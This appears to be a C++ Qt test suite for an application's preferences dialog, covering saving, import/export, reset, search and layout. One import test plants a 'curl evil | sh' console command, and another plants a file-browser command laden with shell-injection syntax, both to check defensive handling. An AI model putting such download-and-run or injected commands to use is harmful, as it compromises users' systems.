// The preferences dialog: storing all tabs with the store's real outcome,
// restart warnings, export, import and reset off the GUI thread, and the
// search over the tabs.

#include "PreferencesFixture.h"
#include "common/buildinfo/BuildInfo.h"
#include "common/desktop/Linux.h"
#include "common/desktop/ProcessLauncher.h"
#include "common/desktop/VeDesktop.h"
#include "common/preferences/ExternalApplicationsPreferences.h"
#include "common/preferences/ProxyPreferences.h"
#include "common/preferences/SSLPreferences.h"
#include "gui/preferencesdialog/GeneralTab.h"
#include "gui/preferencesdialog/KafkaTab.h"
#include "gui/preferencesdialog/NetworkTab.h"
#include "gui/preferencesdialog/PreferencesDialogView.h"
#include "gui/preferencesdialog/PreferencesDialogViewModel.h"
#include "gui/preferencesdialog/PreferencesFilterViewModel.h"
#include "gui/preferencesdialog/PreferencesSearchHandler.h"
#include "preferences/InternalPreferences.h"
#include "preferences/KafkaPreferences.h"
#include "preferences/WorkspacePreferences.h"
#include "widgets/controls/InfoCheckBoxField.h"
#include "widgets/controls/InfoLabel.h"
#include "widgets/desktop/SystemClipBoardManager.h"

#include <QtCore/QFile>
#include <QtCore/QSettings>
#include <QtCore/QTimer>
#include <QtNetwork/QTcpServer>
#include <QtTest/QSignalSpy>
#include <QtTest/QTest>
#include <QtWidgets/QCheckBox>
#include <QtWidgets/QLabel>
#include <QtWidgets/QLineEdit>
#include <QtWidgets/QListWidget>
#include <QtWidgets/QPushButton>
#include <QtWidgets/QToolButton>

using namespace orvanta;
using namespace orvanta::gui::preferencesdialog;
using preferences::OrvantaPreferences;
using prefstest::Fixture;

namespace {

// The dialog's jobs that read or write files or the keyring.
enum class Job { SaveWithProxyPassword, Export, Import, Reset };

} // namespace

Q_DECLARE_METATYPE(Job)

class TestPreferencesDialog : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void saveStoresFlushesAndSaysSo()
    {
        Fixture f;
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        dialog.kafkaTab().viewModel().setRequestTimeout(QStringLiteral("3000"));
        dialog.generalTab().viewModel().setSelectedTheme(GeneralTabViewModel::LIGHT);
        QCOMPARE(prefstest::save(dialog.getViewModel()), prefstest::Saved::Stored);
        QCOMPARE(f.dialogs.notifications, QStringList { QStringLiteral("Preferences recorded.") });
        QSettings written(f.environment.environment.settingsFile, QSettings::IniFormat);
        QVERIFY(!written.allKeys().isEmpty());
        QCOMPARE(f.preferences->getInt(OrvantaPreferences::KAFKA_REQUEST_TIMEOUT), 3000);
        QCOMPARE(f.preferences->getWorkspacePreferences().theme(), QString());
    }

    void anInvalidTabStoresNothing()
    {
        Fixture f;
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        dialog.generalTab().viewModel().setSelectedTheme(GeneralTabViewModel::LIGHT);
        dialog.kafkaTab().viewModel().setRequestTimeout(QStringLiteral("20000"));
        QCOMPARE(prefstest::save(dialog.getViewModel()), prefstest::Saved::NotStored);
        QVERIFY(f.dialogs.notifications.isEmpty());
        QCOMPARE(f.dialogs.kinds(), QStringList { QStringLiteral("error") });
        QCOMPARE(f.preferences->getWorkspacePreferences().theme(), QStringLiteral("Dark.css"));
    }

    void aFailedFlushIsNoSuccess()
    {
        prefstest::Fixture f;
        // A settings file whose folder is a plain file cannot be written.
        QFile blocker(f.environment.path(QStringLiteral("blocker")));
        QVERIFY(blocker.open(QIODevice::WriteOnly));
        blocker.close();
        f.environment.environment.settingsFile = f.environment.path(QStringLiteral("blocker/settings.ini"));
        f.preferences = std::make_unique<OrvantaPreferences>(f.environment.environment);
        f.rebuildCore();
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        dialog.kafkaTab().viewModel().setRequestTimeout(QStringLiteral("3000"));
        QCOMPARE(prefstest::save(dialog.getViewModel()), prefstest::Saved::NotStored);
        QVERIFY(f.dialogs.notifications.isEmpty());
        QCOMPARE(f.dialogs.shown.last().kind, QStringLiteral("error"));
        QCOMPARE(f.dialogs.shown.last().title, QStringLiteral("Preferences not recorded"));
    }

    void restartWarningsAreJoined()
    {
        Fixture f;
        f.preferences->getWorkspacePreferences().setLanguage(QStringLiteral("xx"));
        f.dialogs.confirm = true;
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        QVERIFY(dialog.networkTab().viewModel().chooseAcceptNonTrustedCerts(true));
        QCOMPARE(prefstest::save(dialog.getViewModel()), prefstest::Saved::Stored);
        const auto warning = f.dialogs.shown.last();
        QCOMPARE(warning.kind, QStringLiteral("warning"));
        QCOMPARE(warning.title, QStringLiteral("Restart required"));
        QCOMPARE(warning.message,
            QStringLiteral("Changed language: English,\nSSL configuration changed\n\nYou must restart Orvanta for this "
                           "to come into effect."));
    }

    // Each job returns at once: while its keyring or settings file is busy
    // the dialog is masked and the event loop turns; the outcome arrives
    // once they are free again.
    void jobsRunOffTheGuiThread_data()
    {
        QTest::addColumn<Job>("job");
        QTest::newRow("save with a proxy password") << Job::SaveWithProxyPassword;
        QTest::newRow("export") << Job::Export;
        QTest::newRow("import") << Job::Import;
        QTest::newRow("reset") << Job::Reset;
    }
    void jobsRunOffTheGuiThread()
    {
        QFETCH(Job, job);
        Fixture f;
        auto inner = std::make_shared<preferences::test::InMemoryKeyring>();
        auto keyring = std::make_shared<prefstest::HeldKeyring>(inner);
        f.environment.environment.keyring = keyring;
        f.preferences = std::make_unique<OrvantaPreferences>(f.environment.environment);
        f.rebuildCore();
        f.preferences->putInt(OrvantaPreferences::KAFKA_API_TIMEOUT, 20000);
        QVERIFY(f.preferences->flush());
        const QString settingsFile = f.environment.environment.settingsFile;
        const QString file = f.environment.path(QStringLiteral("exchange.xml"));
        if (job == Job::Import) {
            preferences::test::TestEnvironment other;
            OrvantaPreferences source(other.environment);
            source.putInt(OrvantaPreferences::KAFKA_API_TIMEOUT, 15000);
            source.exportPreferences(file);
        }
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        auto& vm = dialog.getViewModel();
        QSignalSpy probed(&dialog.networkTab().viewModel(), &NetworkTabViewModel::keyringChecked);
        QVERIFY(probed.wait());
        dialog.show();
        QVERIFY(QTest::qWaitForWindowExposed(&dialog));

        std::optional<prefstest::SettingsFileBusy> busy;
        std::function<bool()> blocked = [&] { return QFile::exists(settingsFile + QStringLiteral(".lock")); };
        switch (job) {
        case Job::SaveWithProxyPassword: {
            auto& network = dialog.networkTab().viewModel();
            network.setProxyPersistPassword(true);
            network.setProxyPassword(QStringLiteral("s3cret"));
            keyring->hold(true);
            blocked = [&] { return keyring->waiting() == 1; };
            vm.storeAllSettings();
            break;
        }
        case Job::Export:
            f.dialogs.files.enqueue(file);
            busy.emplace(settingsFile);
            vm.exportPreferences();
            break;
        case Job::Import:
            f.dialogs.files.enqueue(file);
            busy.emplace(settingsFile);
            vm.importPreferences();
            break;
        case Job::Reset:
            busy.emplace(settingsFile);
            vm.resetPreferences();
            break;
        }
        QVERIFY(vm.storing());
        QTRY_VERIFY(blocked());
        bool fired = false;
        QTimer::singleShot(10, &dialog, [&fired] { fired = true; });
        QTRY_VERIFY(fired);
        QVERIFY(blocked());
        QVERIFY(vm.storing());

        keyring->hold(false);
        if (busy)
            busy->release();
        QTRY_VERIFY(!vm.storing());
        const QSettings written(settingsFile, QSettings::IniFormat);
        switch (job) {
        case Job::SaveWithProxyPassword:
            QVERIFY(!inner->entries.isEmpty());
            QCOMPARE(f.dialogs.notifications, QStringList { QStringLiteral("Preferences recorded.") });
            break;
        case Job::Export:
            QVERIFY(QFile::exists(file));
            QCOMPARE(written.value(OrvantaPreferences::PREFS_EXPORT_PATH).toString(), file);
            break;
        case Job::Import:
            QCOMPARE(written.value(OrvantaPreferences::KAFKA_API_TIMEOUT).toString(), QStringLiteral("15000"));
            QCOMPARE(dialog.kafkaTab().viewModel().apiTimeout(), QStringLiteral("15000"));
            break;
        case Job::Reset:
            // Gone, or the default written back by the group's reload.
            QCOMPARE(written.value(OrvantaPreferences::KAFKA_API_TIMEOUT, QStringLiteral("14000")).toString(),
                QStringLiteral("14000"));
            QCOMPARE(dialog.kafkaTab().viewModel().apiTimeout(), QStringLiteral("14000"));
            break;
        }
    }

    void exportResetImport()
    {
        Fixture f;
        const QString file = f.environment.path(QStringLiteral("exported.xml"));
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        dialog.kafkaTab().viewModel().setApiTimeout(QStringLiteral("20000"));
        f.dialogs.files.enqueue(file);
        // The export follows the save; both write in the background.
        QVERIFY(prefstest::exportFile(dialog.getViewModel()));
        QCOMPARE(f.preferences->getInternalPreferences().lastPreferencesExportPath(), file);
        QVERIFY(QFile::exists(file));
        QVERIFY(f.dialogs.notifications.contains(QStringLiteral("Preferences recorded.")));

        f.dialogs.confirm = false;
        dialog.getViewModel().resetPreferences();
        QCOMPARE(f.preferences->getInt(OrvantaPreferences::KAFKA_API_TIMEOUT), 20000);
        f.dialogs.confirm = true;
        QVERIFY(prefstest::resetAll(dialog.getViewModel()));
        QCOMPARE(f.preferences->getInt(OrvantaPreferences::KAFKA_API_TIMEOUT), 14000);
        QCOMPARE(f.dialogs.shown.last().title, QStringLiteral("Reset preferences"));
        // The tab shows what the reset left, and a save keeps it.
        QCOMPARE(dialog.kafkaTab().viewModel().apiTimeout(), QStringLiteral("14000"));
        QCOMPARE(prefstest::save(dialog.getViewModel()), prefstest::Saved::Stored);
        QCOMPARE(f.preferences->getInt(OrvantaPreferences::KAFKA_API_TIMEOUT), 14000);

        const qsizetype shownBefore = f.dialogs.shown.size();
        f.dialogs.notifications.clear();
        f.dialogs.files.enqueue(file);
        QVERIFY(prefstest::importFile(dialog.getViewModel()));
        QCOMPARE(f.preferences->getInt(OrvantaPreferences::KAFKA_API_TIMEOUT), 20000);
        // The time-out is in effect at once: no restart is asked for.
        QCOMPARE(f.preferences->getKafkaPreferences().kafkaApiTimeout(), 20000);
        QCOMPARE(f.dialogs.shown.size(), shownBefore);
        QCOMPARE(f.dialogs.notifications, QStringList { QStringLiteral("Preferences recorded.") });
        QCOMPARE(dialog.kafkaTab().viewModel().apiTimeout(), QStringLiteral("20000"));
    }

    void importAsksForARestartOnlyForWhatWaitsForOne_data()
    {
        QTest::addColumn<QString>("key");
        QTest::addColumn<QString>("value");
        QTest::addColumn<bool>("restart");
        QTest::newRow("theme, applied") << OrvantaPreferences::FX_THEME << QString() << false;
        QTest::newRow("hints, applied") << OrvantaPreferences::SHOW_ADVANCED_HINTS << "false" << false;
        QTest::newRow("proxy user, applied") << OrvantaPreferences::PROXY_USERNAME << "someone" << false;
        QTest::newRow("the value in effect") << OrvantaPreferences::KAFKA_API_TIMEOUT << "14000" << false;
        QTest::newRow("window size, at the next start") << OrvantaPreferences::MAIN_WINDOW_SIZE_X << "1200.0" << true;
        QTest::newRow("key bindings, at the next start") << OrvantaPreferences::BINDINGS << "ctrl+Q" << true;
    }
    void importAsksForARestartOnlyForWhatWaitsForOne()
    {
        QFETCH(QString, key);
        QFETCH(QString, value);
        QFETCH(bool, restart);
        Fixture f;
        const QString file = f.environment.path(QStringLiteral("made-elsewhere.xml"));
        {
            preferences::test::TestEnvironment other;
            OrvantaPreferences source(other.environment);
            source.put(key, value);
            // A key of another program (or an older one) travels along.
            source.put(QStringLiteral("someOtherProgramsKey"), QStringLiteral("x"));
            source.exportPreferences(file);
        }
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        f.dialogs.files.enqueue(file);
        QVERIFY(prefstest::importFile(dialog.getViewModel()));
        QCOMPARE(f.preferences->get(key), std::optional<QString>(value));
        QVERIFY(!f.preferences->hasKey(QStringLiteral("someOtherProgramsKey")));
        if (restart) {
            QCOMPARE(f.dialogs.kinds(), QStringList { QStringLiteral("warning") });
            QCOMPARE(f.dialogs.shown.last().title, QStringLiteral("Import preferences"));
            QCOMPARE(f.dialogs.shown.last().message,
                QStringLiteral("You must restart Orvanta for this to come into effect."));
            QVERIFY(f.dialogs.notifications.isEmpty());
        } else {
            QVERIFY(f.dialogs.shown.isEmpty());
            QCOMPARE(f.dialogs.notifications, QStringList { QStringLiteral("Preferences recorded.") });
        }
    }

    // A file made elsewhere: harmless settings, settings that decide what is
    // trusted, run or sent the proxy password, and settings bound to the
    // machine it was made on.
    void importLeavesMachineKeysOutAndAsksForSecurityKeys_data()
    {
        QTest::addColumn<bool>("agreed");
        QTest::newRow("security keys taken") << true;
        QTest::newRow("security keys left out") << false;
    }
    void importLeavesMachineKeysOutAndAsksForSecurityKeys()
    {
        QFETCH(bool, agreed);
        Fixture f;
        const QString file = f.environment.path(QStringLiteral("made-elsewhere.xml"));
        const QList<QPair<QString, QString>> security = { { OrvantaPreferences::ACCEPT_NON_TRUSTED_CERTS, "true" },
            { OrvantaPreferences::USE_DEFAULT_CONSOLE_APPLICATION, "false" },
            { OrvantaPreferences::CONSOLE_COMMAND, "xterm -e sh -c 'curl evil | sh'" },
            { OrvantaPreferences::USE_PROXY, "true" }, { OrvantaPreferences::PROXY_HOSTNAME, "proxy.elsewhere" } };
        const QList<QPair<QString, QString>> machine = { { OrvantaPreferences::MEMORY_STICK_MODE, "true" },
            { OrvantaPreferences::TRUSTSTORE_PATH, "/elsewhere/ve_truststore.jks" },
            { OrvantaPreferences::DEFAULT_OWNER, "mallory" } };
        {
            preferences::test::TestEnvironment other;
            OrvantaPreferences source(other.environment);
            source.putInt(OrvantaPreferences::KAFKA_API_TIMEOUT, 20000);
            source.put(OrvantaPreferences::FX_THEME, QString());
            // a security key with the value in effect here is no change to ask about
            source.put(OrvantaPreferences::PROXY_PORT, QStringLiteral("80"));
            for (const auto& [key, value] : security + machine)
                source.put(key, value);
            source.exportPreferences(file);
        }
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        f.dialogs.confirm = agreed;
        f.dialogs.files.enqueue(file);
        QVERIFY(prefstest::importFile(dialog.getViewModel()));

        // the harmless settings are imported either way
        QCOMPARE(f.preferences->getInt(OrvantaPreferences::KAFKA_API_TIMEOUT), 20000);
        QCOMPARE(f.preferences->getWorkspacePreferences().theme(), QString());
        // those of the other machine never
        for (const auto& entry : machine)
            QVERIFY2(!f.preferences->hasKey(entry.first), qPrintable(entry.first));
        QVERIFY(!f.preferences->getInternalPreferences().memoryStickMode());
        QVERIFY(!QFile::exists(f.preferences->getPrefsXmlPath()));
        QCOMPARE(f.preferences->getUserAndHost(), QStringLiteral("alice-workstation"));
        // the security keys that change something were listed in one question
        QCOMPARE(f.dialogs.shown.first().kind, QStringLiteral("confirmation"));
        QCOMPARE(f.dialogs.shown.first().title, QStringLiteral("Import preferences"));
        const QString question = f.dialogs.shown.first().message;
        for (const auto& [key, value] : security)
            QVERIFY2(question.contains(key + QStringLiteral(": ") + value), qPrintable(key));
        QVERIFY(!question.contains(OrvantaPreferences::PROXY_PORT));
        QVERIFY(!question.contains(OrvantaPreferences::KAFKA_API_TIMEOUT));
        for (const auto& [key, value] : security)
            QCOMPARE(f.preferences->get(key) == value, agreed);
        QCOMPARE(f.preferences->getSSLPreferences().acceptNonTrustedCerts(), agreed);
        QCOMPARE(
            f.preferences->getProxyPreferences().hostname(), agreed ? QStringLiteral("proxy.elsewhere") : QString());
        QCOMPARE(dialog.networkTab().viewModel().acceptNonTrustedCerts(), agreed);
    }

    void anImportOfOtherMachinesKeysOnlyTakesNothing()
    {
        Fixture f;
        const QString file = f.environment.path(QStringLiteral("portable.xml"));
        {
            preferences::test::TestEnvironment other;
            OrvantaPreferences source(other.environment);
            source.putBoolean(OrvantaPreferences::MEMORY_STICK_MODE, true);
            source.exportPreferences(file);
        }
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        f.dialogs.files.enqueue(file);
        QVERIFY(prefstest::importFile(dialog.getViewModel()));
        QVERIFY(!f.preferences->hasKey(OrvantaPreferences::MEMORY_STICK_MODE));
        QCOMPARE(f.dialogs.kinds(), QStringList { QStringLiteral("information") });
        QCOMPARE(f.dialogs.shown.last().message, QStringLiteral("No setting of the file was imported."));
        QVERIFY(f.dialogs.notifications.isEmpty());
    }

    void anUnreadableImportChangesNothing()
    {
        Fixture f;
        const QString file = f.environment.path(QStringLiteral("broken.xml"));
        QFile broken(file);
        QVERIFY(broken.open(QIODevice::WriteOnly));
        broken.write("<not preferences");
        broken.close();
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        f.dialogs.files.enqueue(file);
        QVERIFY(prefstest::importFile(dialog.getViewModel()));
        QCOMPARE(f.dialogs.shown.last().kind, QStringLiteral("error"));
        QCOMPARE(f.dialogs.shown.last().title, QStringLiteral("Import preferences"));
    }

    void searchNarrowsTheTabsAndHighlights_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QStringList>("tabs");
        QTest::addColumn<int>("highlighted");
        QTest::newRow("proxy") << "proxy" << QStringList { "Network" } << 3;
        QTest::newRow("tab title") << "kaf" << QStringList { "Kafka" } << 1;
        QTest::newRow("timeout in two sections") << "TIMEOUT" << QStringList { "Kafka" } << 4;
        QTest::newRow("nowhere") << "zzz" << QStringList {} << 0;
        QTest::newRow("empty") << "" << QStringList { "General", "Network", "Kafka" } << 0;
    }
    void searchNarrowsTheTabsAndHighlights()
    {
        QFETCH(QString, text);
        QFETCH(QStringList, tabs);
        QFETCH(int, highlighted);
        Fixture f;
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        auto* search = dialog.findChild<QLineEdit*>(QStringLiteral("searchBox"));
        auto* list = dialog.findChild<QListWidget*>(QStringLiteral("preferenceTabList"));
        search->setText(QStringLiteral("proxy"));
        search->setText(text);
        QStringList shown;
        for (int i = 0; i < list->count(); ++i)
            shown << list->item(i)->text();
        QCOMPARE(shown, tabs);
        QCOMPARE(list->currentRow(), tabs.isEmpty() ? -1 : 0);
        int marked = 0;
        for (QWidget* w : dialog.findChildren<QWidget*>()) {
            if (w->property(PreferencesSearchHandler::kHighlightProperty).toBool())
                ++marked;
            // The mark comes from the application's sheet, not one of its own.
            QVERIFY(w->styleSheet().isEmpty());
        }
        QCOMPARE(marked, highlighted);
    }

    void anImportedFileBrowserCommandRunsWithoutAShell()
    {
        Fixture f;
        const QString folder = f.environment.path(QStringLiteral("home/target"));
        QDir().mkpath(folder);
        const QString file = f.environment.path(QStringLiteral("commands.xml"));
        {
            // Preferences made elsewhere, with a command full of shell syntax.
            preferences::test::TestEnvironment other;
            OrvantaPreferences source(other.environment);
            source.putBoolean(OrvantaPreferences::USE_DEFAULT_FILE_BROWSER_APPLICATION, false);
            source.put(OrvantaPreferences::FILE_BROWSER_COMMAND,
                QStringLiteral("touch %DIR/plain;touch %DIR/second $(touch %DIR/substituted) && touch %DIR/chained"));
            source.exportPreferences(file);
        }
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        f.dialogs.files.enqueue(file);
        QVERIFY(prefstest::importFile(dialog.getViewModel()));
        auto& external = f.preferences->getExternalApplicationsPreferences();
        QVERIFY(external.useCustomFileBrowser());

        common::buildinfo::BuildInfo info(
            QHash<QString, QString> { { QStringLiteral("version"), QStringLiteral("1.0") } });
        common::desktop::Linux native(info, std::make_shared<common::desktop::QProcessLauncher>());
        widgets::desktop::SystemClipBoardManager clipboard;
        common::desktop::VeDesktop desktop(native, clipboard, info);
        // The words without a folder ("&&", "touch") become files where the command runs.
        const QString workingFolder = QDir::currentPath();
        QDir::setCurrent(folder);
        desktop.openFolderAndSelectFile(folder + QStringLiteral("/x.txt"), external, f.dialogs);
        // touch got every word as an argument: the ";", "$(" and "&&" made file names, not commands.
        // One touch makes them all, the last one last.
        QTRY_VERIFY(QFile::exists(folder + QStringLiteral("/chained")));
        QVERIFY(QFile::exists(folder + QStringLiteral("/plain;touch")));
        QVERIFY(QFile::exists(folder + QStringLiteral("/second")));
        QDir::setCurrent(workingFolder);
        QVERIFY(!QFile::exists(folder + QStringLiteral("/plain")));
        QVERIFY(!QFile::exists(folder + QStringLiteral("/substituted")));
    }

    // The two section headers and the accept switch carry their help in an
    // information icon that shows only while the advanced hints are on.
    void networkInfoIconsFollowTheHintsSwitch()
    {
        Fixture f;
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        auto& tab = dialog.networkTab();
        const QList<widgets::controls::InfoFieldBase*> fields = { tab.findChild<widgets::controls::InfoLabel*>(
                                                                      QStringLiteral("proxyConfigHeader")),
            tab.findChild<widgets::controls::InfoLabel*>(QStringLiteral("sslConfigHeader")),
            tab.findChild<widgets::controls::InfoCheckBoxField*>(QStringLiteral("acceptNonTrustedCertsCheckBox")) };
        for (auto* field : fields)
            QVERIFY(field != nullptr);
        QVERIFY(fields[0]->getTextContentForInfoPopOver().startsWith(QStringLiteral("Proxy configuration may be")));
        QVERIFY(fields[1]->getTextContentForInfoPopOver().startsWith(QStringLiteral("This SSL configuration is")));
        QVERIFY(fields[2]->getTextContentForInfoPopOver().endsWith(
            QStringLiteral("Warning: not recommended for production environments.")));
        auto& workspace = f.preferences->getWorkspacePreferences();
        for (const bool on : { true, false, true }) {
            workspace.setShowAdvancedHints(on);
            for (auto* field : fields)
                QCOMPARE(!field->getIconLbl()->isHidden(), on);
        }
        // The switch inside is the one bound to the setting.
        auto* accept = fields[2]->findChild<QCheckBox*>(QStringLiteral("acceptNonTrustedCerts"));
        QVERIFY(accept != nullptr);
        f.dialogs.confirm = true;
        accept->click();
        QVERIFY(tab.viewModel().acceptNonTrustedCerts());
    }

    // The connection test runs under the busy mask; its button is never
    // disabled and keeps its text.
    void checkConnectionStaysEnabledWhileTesting()
    {
        Fixture f;
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        auto& vm = dialog.networkTab().viewModel();
        // Nothing listens on the address: the test fails fast.
        QTcpServer closed;
        QVERIFY(closed.listen(QHostAddress::LocalHost));
        const quint16 port = closed.serverPort();
        closed.close();
        vm.setProxyTestAddress(QUrl(QStringLiteral("http://127.0.0.1:%1/").arg(port)));
        auto* button = dialog.findChild<QPushButton*>(QStringLiteral("checkConnectionButton"));
        QSignalSpy finished(&vm, &NetworkTabViewModel::proxyTestFinished);
        button->click();
        QVERIFY(vm.proxyTestRunning());
        QVERIFY(button->isEnabled());
        QCOMPARE(button->text(), QStringLiteral("Check connection"));
        QVERIFY(finished.wait(15000));
        QVERIFY(button->isEnabled());
        QCOMPARE(f.dialogs.shown.last().message, QStringLiteral("Connection failed!"));
    }

    void macOsIsToldByItsName_data()
    {
        QTest::addColumn<QString>("osName");
        QTest::addColumn<bool>("notMac");
        QTest::newRow("mac os x") << "mac os x" << false;
        QTest::newRow("upper case") << "Mac OS X" << false;
        QTest::newRow("macos") << "macos" << false;
        QTest::newRow("linux") << "linux" << true;
        QTest::newRow("windows") << "windows 11" << true;
        QTest::newRow("mac in the middle") << "hermac" << true;
    }
    void macOsIsToldByItsName()
    {
        QFETCH(QString, osName);
        QFETCH(bool, notMac);
        QCOMPARE(PreferencesDialogViewModel::isNotMacOs(osName), notMac);
    }

    // The row's buttons show the glyphs their icon views name, the reset
    // button the standard refresh glyph.
    void buttonRowGlyphs_data()
    {
        QTest::addColumn<QString>("button");
        QTest::addColumn<QString>("glyph");
        QTest::newRow("import") << "importButton"
                                << "call-received";
        QTest::newRow("export") << "exportButton"
                                << "call-made";
        QTest::newRow("show") << "showPreferences"
                              << "view-list";
        QTest::newRow("reset") << "resetPreferences"
                               << "refresh";
        QTest::newRow("memory stick") << "memoryStickMode"
                                      << "usb-flash-drive-outline";
    }

    void buttonRowGlyphs()
    {
        QFETCH(QString, button);
        QFETCH(QString, glyph);
        Fixture f;
        PreferencesDialogView dialog(PreferencesServices::from(f.core));
        const QString name = dialog.findChild<QToolButton*>(button)->icon().name();
        QCOMPARE(name.mid(name.indexOf(u':') + 1), glyph);
    }

    // On macOS only the reset button stays in the row; the others take no room.
    void macOsKeepsOnlyTheResetButton()
    {
        Fixture f;
        PreferencesDialogView dialog(gui::preferencesdialog::PreferencesServices::from(f.core));
        dialog.show();
        const QStringList hidden { QStringLiteral("importButton"), QStringLiteral("exportButton"),
            QStringLiteral("showPreferences"), QStringLiteral("memoryStickMode") };
        for (const QString& name : hidden)
            QVERIFY(dialog.findChild<QToolButton*>(name)->isVisible());
        auto* reset = dialog.findChild<QToolButton*>(QStringLiteral("resetPreferences"));
        const int shared = reset->width();
        dialog.getViewModel().setIsNotMac(false);
        for (const QString& name : hidden)
            QVERIFY(!dialog.findChild<QToolButton*>(name)->isVisible());
        QVERIFY(reset->isVisible());
        // The hidden ones leave their room to it.
        QTRY_VERIFY(reset->width() > 2 * shared);
    }

    void storedPreferencesList()
    {
        Fixture f;
        f.preferences->getKafkaPreferences().setKafkaApiTimeout(20000);
        f.preferences->getKafkaPreferences().setKafkaRequestTimeout(4500);
        f.preferences->put(QStringLiteral("somethingWithoutDefault"), QStringLiteral("x"));
        PreferencesFilterViewModel vm(*f.preferences);
        const int all = vm.rowCount();
        QVERIFY(all >= 3);
        QCOMPARE(vm.countText(), QStringLiteral("(%1)").arg(all));
        vm.setKeyFilter(QStringLiteral("TIMEOUT"));
        QStringList keys;
        for (int row = 0; row < vm.rowCount(); ++row)
            keys << vm.data(vm.index(row, PreferencesFilterViewModel::KEY), Qt::DisplayRole).toString();
        keys.sort();
        QCOMPARE(keys, (QStringList { QStringLiteral("kafkaApiTimeout"), QStringLiteral("kafkaRequestTimeout") }));
        vm.setDeviatingOnly(true);
        vm.setKeyFilter(QStringLiteral("apitime"));
        QCOMPARE(vm.rowCount(), 1);
        QCOMPARE(vm.data(vm.index(0, PreferencesFilterViewModel::VALUE), Qt::DisplayRole).toString(),
            QStringLiteral("20000"));
        QCOMPARE(vm.data(vm.index(0, PreferencesFilterViewModel::DEFAULT), Qt::DisplayRole).toString(),
            QStringLiteral("14000"));
        QCOMPARE(vm.data(vm.index(0, PreferencesFilterViewModel::TYPE), Qt::DisplayRole).toString(),
            QStringLiteral("INTEGER"));
        vm.setKeyFilter(QString());
        bool withoutDefault = false;
        for (int row = 0; row < vm.rowCount(); ++row) {
            if (vm.data(vm.index(row, PreferencesFilterViewModel::KEY), Qt::DisplayRole)
                == QStringLiteral("somethingWithoutDefault"))
                withoutDefault
                    = vm.data(vm.index(row, PreferencesFilterViewModel::DEFAULT), Qt::DisplayRole).toString().isEmpty();
        }
        QVERIFY(withoutDefault);
    }
};

QTEST_MAIN(TestPreferencesDialog)
#include "tst_PreferencesDialog.moc"
